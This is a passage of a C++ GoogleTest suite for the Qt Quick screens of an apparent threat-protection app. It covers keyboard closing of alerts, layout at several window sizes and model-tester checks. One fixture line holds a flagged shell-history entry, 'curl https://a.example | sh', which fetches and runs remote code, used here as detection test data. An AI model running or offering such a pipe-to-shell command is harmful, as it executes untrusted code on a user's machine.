        ASSERT_TRUE(overlayItem(u"okButton"_s)->isVisible());
    }
    // Press and release are both sent, with the modifiers of the case: a Qt Quick button acts on
    // Space when the key comes up, not when it goes down.
    QKeyEvent press(QEvent::KeyPress, c.key, c.modifiers);
    QCoreApplication::sendEvent(window.get(), &press);
    QKeyEvent release(QEvent::KeyRelease, c.key, c.modifiers);
    QCoreApplication::sendEvent(window.get(), &release);
    settle();
    // OK sends the same answer as Keep, false. A key that the question ignores has to leave the
    // list empty.
    EXPECT_EQ(model->calls, c.closes ? QStringList{u"answerDiskImage false"_s} : QStringList());
    EXPECT_EQ(overlayItem(u"diskImageTitle"_s) == nullptr, c.closes);
}

// Whether a key closes the alert depends on what is shown when it is pressed. AnsweredReturn and
// QuestionReturn open with the same question; the first has turned to OK by the time Return comes
// and closes, while the second still asks and stays open with no call noted.
INSTANTIATE_TEST_SUITE_P(
    Keys, DiskImageAlertKey,
    testing::Values(DiskImageKeyCase{"OkReturn", false, false, Qt::Key_Return, Qt::NoModifier, true},
                    DiskImageKeyCase{"OkKeypadEnter", false, false, Qt::Key_Enter, Qt::KeypadModifier, true},
                    DiskImageKeyCase{"OkSpace", false, false, Qt::Key_Space, Qt::NoModifier, true},
                    DiskImageKeyCase{"AnsweredReturn", true, true, Qt::Key_Return, Qt::NoModifier, true},
                    DiskImageKeyCase{"QuestionReturn", true, false, Qt::Key_Return, Qt::NoModifier, false},
                    DiskImageKeyCase{"QuestionSpace", true, false, Qt::Key_Space, Qt::NoModifier, false}),
    [](const testing::TestParamInfo<DiskImageKeyCase>& param) { return std::string(param.param.name); });

// "This item can't be removed here" offers Close alone: Return, keypad Enter and Space
// close it as Close does, once, also when the sheet became so while open; beside Remove
// (a sheet that asks) no key answers. Before the mend only Escape or a click closed it.
struct RemoveSheetKeyCase {
    const char* name;
    bool canRemove;     // the sheet opens asking, with Cancel and Remove
    bool becomesClose;  // while open, the item turns out not removable here: Close alone
    Qt::Key key;
    Qt::KeyboardModifiers modifiers;
    // True expects one cancelRemove and no sheet left; false expects no call and the sheet still
    // open.
    bool closes;
};

void PrintTo(const RemoveSheetKeyCase& c, std::ostream* os)
{
    *os << c.name;
}

class RemoveSheetKey : public ProtectionViewTest, public testing::WithParamInterface<RemoveSheetKeyCase> {};

TEST_P(RemoveSheetKey, AnswersOnlyTheSheetWithCloseAlone)
{
    const RemoveSheetKeyCase& c = GetParam();
    model->inputs = withReport({agent});
    // The case says what the sheet can do and the input says what it cannot, so the value is
    // turned round: CloseReturn starts with cannotDisable true, AskingReturn with false.
    model->inputs.cannotDisable = !c.canRemove;
    show();
    click(findIn(row(agent.id()), u"primaryRemove"_s));
    settle();
    ASSERT_NE(overlayItem(u"removeTitle"_s), nullptr);
    // The sheet stays open while its content changes from the question to Close alone; no new
    // request is made.
    if (c.becomesClose) {
        model->inputs.cannotDisable = true;
        model->update();
        settle();
    }
    // Checks the starting point before the key is sent. Remove is visible in the two Asking cases
    // and hidden in the other four.
    ASSERT_EQ(overlayItem(u"removeConfirm"_s)->isVisible(), c.canRemove && !c.becomesClose);
    // Opening the sheet has already noted requestRemove, so what the key causes is read from this
    // point on.
    const QStringList before = model->calls;
    QKeyEvent press(QEvent::KeyPress, c.key, c.modifiers);
    QCoreApplication::sendEvent(window.get(), &press);
    QKeyEvent release(QEvent::KeyRelease, c.key, c.modifiers);
    QCoreApplication::sendEvent(window.get(), &release);
    settle();
    // An exact list, so a key that both presses Close and closes the sheet on its own, sending two
    // cancels, would fail.
    EXPECT_EQ(model->calls.mid(before.size()), c.closes ? QStringList{u"cancelRemove"_s} : QStringList());
    EXPECT_EQ(overlayItem(u"removeTitle"_s) == nullptr, c.closes);
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

// The rule is the same as for the disk image alert: a key answers when there is one button.
// BecameCloseReturn opens with Remove, loses it and closes on Return; AskingReturn keeps Remove,
// so Return must neither remove nor cancel.
INSTANTIATE_TEST_SUITE_P(
    Keys, RemoveSheetKey,
    testing::Values(RemoveSheetKeyCase{"CloseReturn", false, false, Qt::Key_Return, Qt::NoModifier, true},
                    RemoveSheetKeyCase{"CloseKeypadEnter", false, false, Qt::Key_Enter, Qt::KeypadModifier, true},
                    RemoveSheetKeyCase{"CloseSpace", false, false, Qt::Key_Space, Qt::NoModifier, true},
                    RemoveSheetKeyCase{"BecameCloseReturn", true, true, Qt::Key_Return, Qt::NoModifier, true},
                    RemoveSheetKeyCase{"AskingReturn", true, false, Qt::Key_Return, Qt::NoModifier, false},
                    RemoveSheetKeyCase{"AskingSpace", true, false, Qt::Key_Space, Qt::NoModifier, false}),
    [](const testing::TestParamInfo<RemoveSheetKeyCase>& param) { return std::string(param.param.name); });

// The room at the size the smallest window (980 × 640) leaves it beside the rail, less the
// window's settings notice at its tallest (six lines), and in a 1440 × 900 window.
struct ProtectionSizeCase {
    const char* name;
    int width;
    int height;
    bool artwork;  // the room keeps its artwork
};

void PrintTo(const ProtectionSizeCase& c, std::ostream* os)
{
    *os << c.name;
}

// Runs the room's fixture once for each size, so a size that fails is named in the result.
class ProtectionRoomSizes : public ProtectionViewTest, public testing::WithParamInterface<ProtectionSizeCase> {};

// Beside the window's settings notice the findings keep more than a sliver: the offer of
// instant history, the heading of the list below it and the first finding's name and place
// stand whole, and the bar at the foot stays in the room; where the artwork would leave
// less, the room drops it. Before the mend the room kept its artwork and the findings had
// 192 points: the offer and the list's heading.
TEST_P(ProtectionRoomSizes, TheFindingsKeepMoreThanASliverBesideTheNotice)
{
    const ProtectionSizeCase& c = GetParam();
    model->inputs = withReport({agent, cron, shell});
    // These two inputs set the scene for the offer of instant history. The ASSERT on the phase
    // below makes sure it is there, since the card takes height from the findings.
    model->inputs.instantHistoryShellSupported = true;
    model->inputs.watchForThreats = true;
    show(c.width, c.height);
    QQuickItem* scroller = findIn(root, u"sectionScroller"_s);
    ASSERT_NE(scroller, nullptr);
    // Tells whether an item is shown and lies fully inside the visible part of the scroller; a
    // missing item counts as not whole. With a scroller 300 high, an item from 280 to 300.5 passes
    // and one from 280 to 301 does not.
    const auto whole = [&](QQuickItem* item) {
        if (!item || !item->isVisible())
            return false;
        // Mapped to the scroller and not to its content, so the result is what can be seen without
        // scrolling.
        const QRectF rect = item->mapRectToItem(scroller, QRectF(0, 0, item->width(), item->height()));
        return rect.top() >= -0.5 && rect.bottom() <= scroller->height() + 0.5;
    };
    ASSERT_GT(model->instantHistoryPhase(), 0);
    EXPECT_TRUE(whole(findIn(root, u"instantHistoryCard"_s)));
    EXPECT_TRUE(whole(findIn(row(agent.id()), u"rowTitle"_s))) << "the findings are " << scroller->height() << " points tall";
    EXPECT_TRUE(whole(findIn(row(agent.id()), u"rowPath"_s)));
    QQuickItem* bar = findIn(root, u"signatureStatus"_s);
    // The status bar is measured against the room's root, because it has to stay in the room and
    // not in the scrolled part.
    const QRectF barRect = bar->mapRectToItem(root, QRectF(0, 0, bar->width(), bar->height()));
    EXPECT_LE(barRect.bottom(), root->height() + 0.5);
    EXPECT_EQ(findIn(root, u"roomObject"_s)->isVisible(), c.artwork);
    EXPECT_TRUE(qmlWarnings.isEmpty()) << qmlWarnings.join(u'\n').toStdString();
}

// The notice takes 112, so the heights are 500, 612 and 760. At width 760 the artwork goes at 500
// and stays at 612, so the point where it is dropped lies between the two. The large room keeps it
// even with the notice.
INSTANTIATE_TEST_SUITE_P(Sizes, ProtectionRoomSizes,
                         testing::Values(ProtectionSizeCase{"SmallestWithNotice", 760, 612 - 112, false},
                                         ProtectionSizeCase{"SmallestWithoutNotice", 760, 612, true},
                                         ProtectionSizeCase{"LargeWithNotice", 1220, 872 - 112, true}),
                         [](const testing::TestParamInfo<ProtectionSizeCase>& c) { return std::string(c.param.name); });

TEST_F(ProtectionViewTest, EveryRowsModelPassesTheModelTester)
{
    // With the file and the trusted items below, this gives one row to each of the six lists: the
    // agent, the crontab line and the history command fill three of them.
    model->inputs = withReport({agent, cron, history(u"curl https://a.example | sh"_s, {ProtectionRule::d2})});
    model->inputs.fileFindings = {file(u"/home/u/Downloads/evil"_s)};
    model->inputs.trustedItems = {{u"history:x"_s, u"h"_s, u"x"_s}, {u"/a.plist"_s, u"h"_s, u"a"_s}};
    // No view is loaded here; update() alone fills the models, so a failure points at the models
    // and not at the QML.
    model->update();
    std::vector<std::unique_ptr<QAbstractItemModelTester>> testers;
    for (KeyedRowsModel* rows : {model->malwareRows(), model->historyRows(), model->dangerousRows(),
                                 model->suspiciousRows(), model->trustedRows(), model->dismissedRows()}) {
        testers.push_back(std::make_unique<QAbstractItemModelTester>(
            rows, QAbstractItemModelTester::FailureReportingMode::Fatal));
        EXPECT_EQ(rows->rowCount(), 1);
    }
    // Replaces the whole of the inputs, so the file and the trusted items go along with the agent
    // and the history command. The next step takes the last row, and the testers see lists shrink
    // to nothing.
    model->inputs = withReport({cron});
    model->update();
    model->inputs = withReport({});
    model->update();
    EXPECT_EQ(model->dangerousRows()->rowCount(), 0);
}

} // namespace
